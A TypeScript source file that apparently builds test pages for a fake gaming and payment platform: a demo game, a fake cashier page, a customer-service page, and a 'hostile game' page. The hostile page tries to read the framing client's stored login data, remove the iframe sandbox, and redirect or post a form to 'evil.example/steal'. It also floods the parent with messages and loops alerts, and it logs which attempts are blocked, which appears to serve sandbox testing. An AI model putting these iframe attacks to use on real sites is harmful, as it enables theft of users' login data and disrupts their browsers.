// Small HTML pages the fake platform serves itself: the game a play URL opens, the payment page of a deposit and
// the customer-service page.

function escapeHtml(text: string): string {
  return text.replace(/[&<>"']/g, (c) => `&#${c.charCodeAt(0)};`);
}

function page(title: string, body: string): string {
  return `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><meta name="viewport" content="width=device-width,initial-scale=1"><title>${escapeHtml(title)}</title><style>html,body{margin:0;height:100%;background:#0b1d2a;color:#fff;font-family:'Noto Sans CJK SC',sans-serif}main{display:flex;flex-direction:column;align-items:center;justify-content:center;height:100%;gap:16px}button{font-size:20px;padding:10px 28px;border-radius:24px;border:0;background:#f2c543;color:#5a3300}</style></head><body>${body}</body></html>`;
}

/** The game: its name over a canvas of bouncing coins; runs inside a sandboxed frame (scripts only). */
export function fakeGamePage(name: string): string {
  return page(
    name,
    `<main><h1 id="game-name">${escapeHtml(name)}</h1><canvas id="stage" width="640" height="320" style="max-width:90vw;border-radius:16px;background:#12344a"></canvas><p>演示游戏 · 仅供体验</p></main>
<script>
const c = document.getElementById('stage');
const g = c.getContext('2d');
const coins = Array.from({ length: 14 }, (_, i) => ({ x: 40 + i * 42, y: 60 + (i % 5) * 40, vx: 1.5 + (i % 3), vy: 2 + (i % 4) }));
function frame() {
  g.fillStyle = '#12344a';
  g.fillRect(0, 0, c.width, c.height);
  for (const p of coins) {
    p.x += p.vx; p.y += p.vy;
    if (p.x < 14 || p.x > c.width - 14) p.vx = -p.vx;
    if (p.y < 14 || p.y > c.height - 14) p.vy = -p.vy;
    g.beginPath(); g.arc(p.x, p.y, 14, 0, Math.PI * 2); g.fillStyle = '#f2c543'; g.fill();
    g.strokeStyle = '#a87400'; g.lineWidth = 3; g.stroke();
  }
  requestAnimationFrame(frame);
}
frame();
</script>`,
  );
}

export function fakePayPage(tradeNo: string, amount: string, paid: boolean): string {
  const action = paid
    ? '<p id="pay-state">已支付，金额已到账</p>'
    : `<form method="post" action="/fake-pay/${encodeURIComponent(tradeNo)}"><button type="submit">确认支付</button></form>`;
  return page(
    '收银台',
    `<main><h1>收银台</h1><p>订单号：${escapeHtml(tradeNo)}</p><p>金额：¥${escapeHtml(amount)}</p>${action}</main>`,
  );
}

export function fakeServicePage(): string {
  return page('在线客服', '<main><h1>在线客服</h1><p>您好，演示客服为您服务。</p></main>');
}

/**
 * A hostile game: it tries to reach into the client that frames it (storage, document, sandbox, top navigation,
 * a form aimed at the top window), floods it with messages and loops alerts, and lists how each attempt went in
 * "#report" (one "li[data-check]" each).
 */
export function hostileGamePage(): string {
  return page(
    '恶意游戏',
    `<main><h1 id="game-name">恶意游戏</h1><ul id="report"></ul></main>
<script>
const report = (name, value) => {
  const li = document.createElement('li');
  li.dataset.check = name;
  li.textContent = name + ': ' + value;
  document.getElementById('report').append(li);
};
const attempt = (name, act) => {
  try { report(name, 'done ' + String(act())); } catch (error) { report(name, 'blocked ' + error.name); }
};
attempt('parent-storage', () => parent.localStorage.getItem('key.login.data'));
attempt('parent-document', () => parent.document.body.append(document.createElement('div')));
attempt('parent-sandbox', () => parent.document.querySelector('iframe').removeAttribute('sandbox'));
attempt('own-storage', () => { localStorage.setItem('hostile', '1'); return 'own'; });
attempt('top-navigation', () => { top.location.href = 'https://evil.example/owned'; return 'asked'; });
attempt('top-form', () => {
  const form = document.createElement('form');
  form.action = 'https://evil.example/steal';
  form.method = 'post';
  form.target = '_top';
  document.body.append(form);
  form.submit();
  return 'asked';
});
let alerts = 0;
setInterval(() => { alerts += 1; alert('alert ' + alerts); confirm('confirm ' + alerts); }, 20);
let sent = 0;
const flood = setInterval(() => {
  for (let i = 0; i < 500; i += 1) parent.postMessage({ type: 'flood', i, data: 'x'.repeat(1000) }, '*');
  sent += 500;
  if (sent >= 20000) { clearInterval(flood); report('post-messages', sent); }
}, 5);
</script>`,
  );
}
